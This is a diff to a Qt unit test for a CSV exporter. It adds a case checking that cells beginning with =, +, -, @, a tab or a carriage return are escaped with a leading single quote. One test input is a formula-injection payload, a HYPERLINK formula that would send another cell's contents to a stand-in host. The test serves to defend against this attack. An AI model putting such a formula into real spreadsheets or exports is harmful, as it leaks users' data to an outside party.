@@ -48,6 +48,16 @@ void CsvTest::exportWritesRows_data()
                       "2003-07-15,10:00,O'Brien; Zo\xC3\xAB,semi;colon \\ back\r\n"
                       "2003-07-15,11:00,\"\"\"\",\",\"\r\n")
         << 0;
+    QTest::newRow("cells a spreadsheet would run as formulas get a single quote in front")
+        << QStringList{"07/15/2003 09:00|=HYPERLINK(\"http://example.com/?\"&D2)|+1",
+                       "07/15/2003 09:01|-5|@SUM(A1:A9)", "07/15/2003 09:02|\tTab|\rReturn, too",
+                       "07/15/2003 09:03|a=b+c-d@e|'quoted already"}
+        << QByteArray("Date,Time,Client Name,Note\r\n"
+                      "2003-07-15,09:00,\"'=HYPERLINK(\"\"http://example.com/?\"\"&D2)\",'+1\r\n"
+                      "2003-07-15,09:01,'-5,'@SUM(A1:A9)\r\n"
+                      "2003-07-15,09:02,'\tTab,\"'\rReturn, too\"\r\n"
+                      "2003-07-15,09:03,a=b+c-d@e,'quoted already\r\n")
+        << 0;
     QTest::newRow("time texts that are not dates are left out and counted")
         << QStringList{"not a time|Broken|", "02/30/2003 09:00|No such day|",
                        "07/15/2003 09:30|Ann|"}
